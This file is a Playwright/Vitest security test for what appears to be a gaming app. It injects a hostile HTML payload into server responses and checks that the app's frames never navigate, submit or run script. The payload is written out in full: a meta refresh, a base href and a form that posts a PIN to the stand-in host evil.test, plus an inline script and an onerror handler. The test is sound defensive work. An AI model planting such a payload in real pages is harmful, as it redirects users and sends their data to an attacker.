import type { BrowserContext, Frame, Page, Route } from 'playwright-core';
import { afterEach, beforeAll, describe, expect, it } from 'vitest';
import type { DemoSite } from '../demo-site/server';
import { artifactPath, startDemoSite, type OpenApp } from './harness';
import { openForWalk } from './sweep/record';
import { STEP, WALKS } from './sweep/walks';

/*
 * Server HTML that tries to take the app's frames and page over: a refresh
 * to another site, a base that sends every relative address there, a form
 * to submit, a script. It reaches every place that shows server HTML, in a
 * frame of its own or in the page.
 */

const EVIL = 'evil.test';
const SHOWN = 'HX shown';
const HOSTILE =
  `<p>${SHOWN}</p>` +
  `<meta http-equiv="refresh" content="0;url=https://${EVIL}/refresh">` +
  `<base href="https://${EVIL}/">` +
  `<form action="https://${EVIL}/form" method="post"><input name="pin" value="1234"><button id="hx-submit">Send</button></form>` +
  `<script>window.__hostileRan = 'script'; try { top.__hostileRan = 'script' } catch (e) {}</script>` +
  `<img src="hx-relative.png" onerror="window.__hostileRan = 'handler'">`;

let site: DemoSite;
let app: OpenApp | undefined;

beforeAll(async () => {
  site = await startDemoSite();
});

afterEach(async () => {
  await app?.close();
  app = undefined;
  site.state.scenarios.reset();
});

/** Every HTML text the site (and the app's own texts) serves gets the payload; the banner gets it as its HTML. */
function withPayload(value: unknown, key = ''): unknown {
  if (key === 'PopUpMultipleImgs') return HOSTILE;
  if (typeof value === 'string') return /<\w/.test(value) ? value + HOSTILE : value;
  if (Array.isArray(value)) return value.map((item) => withPayload(item));
  if (value !== null && typeof value === 'object') return Object.fromEntries(Object.entries(value).map(([k, v]) => [k, withPayload(v, k)]));
  return value;
}

async function serveHostile(context: BrowserContext, hits: string[]): Promise<void> {
  const rewrite = async (route: Route) => {
    if (new URL(route.request().url()).pathname.endsWith('/push/stream')) return route.continue();
    const response = await route.fetch();
    if (!(response.headers()['content-type'] ?? '').includes('json')) return route.fulfill({ response });
    let body: unknown;
    try {
      body = JSON.parse(await response.text());
    } catch {
      return route.fulfill({ response });
    }
    await route.fulfill({ response, body: JSON.stringify(withPayload(body)) });
  };
  await context.route(`${site.url}/api/**`, rewrite);
  await context.route(`${site.url}/assets/locale/**`, rewrite);
  // Whatever reaches the other site is a leak; it answers nothing.
  await context.route(`**://${EVIL}/**`, (route) => {
    hits.push(`${route.request().method()} ${route.request().url()}`);
    return route.fulfill({ status: 204 });
  });
}

async function inFrame<T>(frame: Frame, read: () => T, fallback: T): Promise<T> {
  try {
    return await frame.evaluate(read);
  } catch {
    return fallback;
  }
}

/** Whether the payload is on screen: in the page or in one of its frames. */
async function payloadShown(page: Page): Promise<boolean> {
  for (const frame of page.frames()) if (await inFrame(frame, () => document.body?.innerText.includes('HX shown') ?? false, false)) return true;
  return false;
}

/** What the payload left: who ran, where the frames are, what of it is still in any document. */
async function traces(page: Page): Promise<{ ran: string[]; away: string[]; kept: string[] }> {
  const ran: string[] = [];
  const away: string[] = [];
  const kept: string[] = [];
  for (const frame of page.frames()) {
    const url = frame.url();
    if (url.includes(EVIL)) away.push(url);
    const mark = await inFrame(frame, () => (window as { __hostileRan?: string }).__hostileRan ?? null, null);
    if (mark !== null) ran.push(`${url}: ${mark}`);
    const nodes = await inFrame(
      frame,
      () => [...document.querySelectorAll('meta[http-equiv="refresh" i], base[href*="evil"], form, object, embed, script:not([src])')].map((n) => n.outerHTML.slice(0, 80)),
      [] as string[],
    );
    kept.push(...nodes.map((n) => `${url}: ${n}`));
  }
  return { ran, away, kept };
}

const frameWalk = (name: string) => WALKS.find((w) => w.name === name)!;

describe('hostile server HTML', () => {
  it.each([
    ['a promotion', 'promotion detail', '[data-dialog="PromotionDialog"]'],
    ['the deposit notice', 'deposit', '.deposit-notice .in-app-web-view[data-measured]'],
    ['a memo', 'memo', '[data-memo-table]'],
    ['the info page', 'info', '[data-screen-name="Info"]'],
    ['the pop-up banner', 'start', '[data-dialog="PopupDialog"] .html-container'],
  ])('in %s navigates nowhere, submits nothing and runs nothing', async (_place, walkName, where) => {
    const walk = frameWalk(walkName);
    const hits: string[] = [];
    // The info page's texts come from the language table; English ships inside the app, so Malay's carries them.
    const prefs = walkName === 'info' ? { Language: JSON.stringify({ code: 'ms', name: 'Bahasa Melayu' }) } : undefined;
    app = await openForWalk(site, walk, { prefs, beforeLoad: (page) => serveHostile(page.context(), hits) });
    const { page } = app;
    await walk.prepare?.(page);
    await walk.enter(page);
    await page.locator(walk.ready).first().waitFor(STEP);
    if (walk.reveal) for (const toggle of await page.locator(walk.reveal).all()) await toggle.click({ timeout: 1500 }).catch(() => undefined);
    if (walkName === 'info') await page.locator('[data-screen-name="Info"] [data-entry]').first().click();
    await page.locator(where).first().waitFor(STEP);
    await expect.poll(() => payloadShown(page), STEP).toBe(true);
    // A player taps where the form's button would be, in every frame.
    for (const frame of page.frames()) await frame.locator('#hx-submit').click({ timeout: 500 }).catch(() => undefined);
    // The refresh asked for no delay; a second more is plenty.
    await page.waitForTimeout(1500);
    const left = await traces(page);
    if (left.ran.length + left.away.length + left.kept.length + hits.length > 0) {
      await page.screenshot({ path: artifactPath(`hostile/frames-${walkName.replace(/\W+/g, '-')}.png`) });
    }
    expect({ ...left, hits, origin: new URL(page.url()).origin }).toEqual({ ran: [], away: [], kept: [], hits: [], origin: new URL(site.url).origin });
  }, 90_000);
});
